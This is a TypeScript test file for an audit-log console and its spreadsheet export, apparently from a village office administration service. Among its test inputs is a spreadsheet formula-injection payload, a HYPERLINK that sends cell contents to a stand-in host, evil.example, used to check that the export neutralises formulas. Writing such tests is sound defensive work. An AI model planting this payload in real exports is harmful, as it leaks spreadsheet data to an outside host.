import { categoryIds, officePaths, type AuditRow } from '@lindmere/contract'
import ExcelJS from 'exceljs'
import { afterAll, beforeAll, describe, expect, it } from 'vitest'
import { asUser, buildTestApp, type TestApp, type UserClient } from '../../test/helper.ts'
import { asStaff, json, makeAccount, staff } from '../../test/office.ts'
import { seedOffices, seedTowns } from '../seed/fixtures.ts'
import { neutralise } from '../http/xlsx.ts'

let t: TestApp
let county: UserClient
let article: { id: string }
let supplier: { id: string }
const hostileTitle = '=HYPERLINK("https://evil.example/?"&A1,"点我")'

beforeAll(async () => {
  t = await buildTestApp()
  county = await asStaff(t, 'county')
  const qinghe = await asStaff(t, 'qinghe')
  const dongshan = await asStaff(t, 'dongshan')
  article = (
    await qinghe.inject(
      json('POST', officePaths.articles, {
        categoryId: categoryIds.cwgl,
        title: hostileTitle,
        description: '',
        author: '',
        date: '2026-03-01',
        cover: '',
        body: '<p>正文</p>',
        status: 'draft',
      }),
    )
  ).json()
  await qinghe.inject(
    json('PUT', `${officePaths.article}${article.id}`, {
      categoryId: categoryIds.cwgl,
      title: '改过的标题',
      description: '',
      author: '',
      date: '2026-03-01',
      cover: '',
      body: '<p>正文</p>',
      status: 'published',
      version: 1,
    }),
  )
  // A person whose name a spreadsheet would read as a formula makes a change too.
  const formulaName = await asUser(t, (await makeAccount(t, { role: 'county', name: '=1+2' })).id)
  await formulaName.inject(json('POST', officePaths.demands, { context: '求购', gyid: '', starttime: '2026-01-01 08:00', endtime: '2026-01-02 08:00' }))
  supplier = (
    await dongshan.inject(
      json('POST', officePaths.suppliers, {
        name: '+东山供应商',
        shopNumber: 'AU01',
        numbering: '',
        legalperson: '',
        contacts: '',
        phone: '',
        shopDescribe: '@备注',
      }),
    )
  ).json()
})
afterAll(() => t.close())

const list = async (query: string) => (await county.inject(json('GET', `${officePaths.audit}${query}`))).json()

describe('the audit log in the console', () => {
  it('holds each change with its fields before and after, newest first', async () => {
    const page = await list(`?kind=article`)
    const mine = (page.rows as AuditRow[]).filter((r) => r.recordId === article.id)
    expect(mine.map((r) => r.action)).toEqual(['update', 'create'])
    expect(mine[0]).toMatchObject({ actorId: staff.qinghe, actorName: '赵文明', officeId: seedOffices.qinghe.id, kind: 'article' })
    expect(mine[0]!.before).toMatchObject({ title: hostileTitle, status: 'draft' })
    expect(mine[0]!.after).toMatchObject({ title: '改过的标题', status: 'published' })
  })

  it.each([
    ['a person', () => `?actorId=${staff.dongshan}`, (r: AuditRow) => r.actorId === staff.dongshan],
    ['an office', () => `?officeId=${seedOffices.qinghe.id}`, (r: AuditRow) => r.officeId === seedOffices.qinghe.id],
    // a town reaches its villages' entries
    ['a town', () => `?officeId=${seedTowns.qinghe.id}`, (r: AuditRow) => r.officeId === seedOffices.qinghe.id || r.officeId === seedTowns.qinghe.id],
    ['a kind', () => '?kind=supplier', (r: AuditRow) => r.kind === 'supplier'],
    ['today', () => `?from=${today()}&to=${today()}`, () => true],
  ])('filters by %s', async (_case, query, keep) => {
    const page = await list(query())
    expect(page.total).toBeGreaterThan(0)
    expect((page.rows as AuditRow[]).every(keep)).toBe(true)
    const all = (await list('?size=100')).rows as AuditRow[]
    expect(page.total).toBe(all.filter(keep).length)
  })

  it('finds nothing before the changes were made', async () => {
    expect((await list('?to=2020-01-01')).total).toBe(0)
  })

  it.each([
    ['a day that does not exist', '?from=2026-02-30'],
    ['an end before the start', '?from=2026-03-02&to=2026-03-01'],
    ['a malformed person', '?actorId=x'],
  ])('refuses %s', async (_case, query) => {
    expect((await county.inject(json('GET', `${officePaths.audit}${query}`))).statusCode).toBe(400)
  })

  it('exports an .xlsx whose cells start no formula', async () => {
    const res = await county.inject(json('GET', officePaths.auditExport))
    expect(res.statusCode).toBe(200)
    expect(res.headers['content-type']).toBe('application/vnd.openxmlformats-officedocument.spreadsheetml.sheet')
    expect(res.headers['content-disposition']).toMatch(/^attachment; filename="audit-\d{8}\.xlsx"$/)
    const book = new ExcelJS.Workbook()
    await book.xlsx.load(res.rawPayload as unknown as ArrayBuffer)
    const sheet = book.getWorksheet('操作记录')!
    expect(sheet.getRow(1).values).toEqual([undefined, '时间', '操作人', '村', '类型', '记录编号', '操作', '修改前', '修改后'])
    const cells: ExcelJS.Cell[] = []
    sheet.eachRow((row) => row.eachCell((cell) => void cells.push(cell)))
    expect(cells.filter((c) => c.type === ExcelJS.ValueType.Formula)).toEqual([])
    expect(cells.filter((c) => typeof c.value === 'string' && /^[=+\-@]/.test(c.value))).toEqual([])
    expect(cells.map((c) => c.value)).toContain("'=1+2")
    const supplierRow = sheet.getRows(2, sheet.rowCount - 1)!.find((r) => r.getCell(5).value === supplier.id)!
    expect(supplierRow.getCell(4).value).toBe('供应商')
    expect(supplierRow.getCell(3).value).toBe('东山村')
    expect(String(supplierRow.getCell(8).value)).toContain('+东山供应商')
  })

  it('can be neither changed nor deleted through the service', () => {
    const writes = t.app.routeTable.filter((r) => r.url.startsWith(officePaths.audit) && !['GET', 'HEAD'].includes(r.method))
    expect(writes).toEqual([])
  })
})

describe('neutralise', () => {
  it.each([
    ['=1+1', "'=1+1"],
    ['+86 139', "'+86 139"],
    ['-5', "'-5"],
    ['@SUM(A1)', "'@SUM(A1)"],
    ['\t=1', "'\t=1"],
    ['清河村', '清河村'],
    ['a=b', 'a=b'],
  ])('%j becomes %j', (text, cell) => {
    expect(neutralise(text)).toBe(cell)
  })
})

function today(): string {
  return new Date(Date.now() + 8 * 3600_000).toISOString().slice(0, 10)
}
